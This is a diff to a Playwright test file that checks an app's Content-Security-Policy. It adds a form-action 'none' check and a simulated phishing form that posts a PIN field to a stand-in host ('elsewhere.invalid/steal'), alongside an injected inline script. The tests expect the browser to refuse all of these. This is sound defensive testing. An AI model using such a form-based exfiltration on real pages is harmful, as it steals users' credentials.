@@ -1,7 +1,7 @@
-import { expect, test } from '@playwright/test';
+import { expect, test } from './fixtures';
 
 import { signIn, typePin, watchConsole } from './journeys';
-import { gotoApp, serverControl, SERVER } from './support';
+import { APP, gotoApp, serverControl, SERVER } from './support';
 
 // The built app's Content-Security-Policy: requests only to the API and the
 // speed-test origin, scripts only from the app. A road through sign-in and
@@ -21,6 +21,7 @@ test('the policy names the API origin, and sign-in to home runs without a violat
   expect(policy).toContain("script-src 'self';");
   expect(policy).toContain("object-src 'none'");
   expect(policy).toContain("base-uri 'none'");
+  expect(policy).toContain("form-action 'none'");
 
   await signIn(page);
   await typePin(page, 'create-pin-page', '1234');
@@ -29,7 +30,9 @@ test('the policy names the API origin, and sign-in to home runs without a violat
   expect(violations(logs)).toEqual([]);
 });
 
-test('a request to another origin and an injected inline script are refused', async ({ page }) => {
+test('a request to another origin, an injected inline script and a form sent away are refused', async ({
+  page,
+}) => {
   const logs = watchConsole(page);
   await gotoApp(page);
   const outcome = await page.evaluate(async () => {
@@ -40,8 +43,17 @@ test('a request to another origin and an injected inline script are refused', as
     const script = document.createElement('script');
     script.textContent = 'window.injected = true';
     document.body.append(script);
+    // A form placed by a page fault, e.g. a phishing overlay, that would post the fields away.
+    const form = document.createElement('form');
+    form.action = 'https://elsewhere.invalid/steal';
+    form.method = 'post';
+    form.innerHTML = '<input name="mpin" value="1234" />';
+    document.body.append(form);
+    form.submit();
     return { fetched, injected: (window as unknown as { injected?: boolean }).injected ?? false };
   });
   expect(outcome).toEqual({ fetched: 'refused', injected: false });
-  expect(violations(logs).length).toBeGreaterThanOrEqual(2);
+  await expect.poll(() => violations(logs).some((l) => l.includes('form-action'))).toBe(true);
+  expect(page.url()).toBe(APP + '/');
+  expect(violations(logs).length).toBeGreaterThanOrEqual(3);
 });
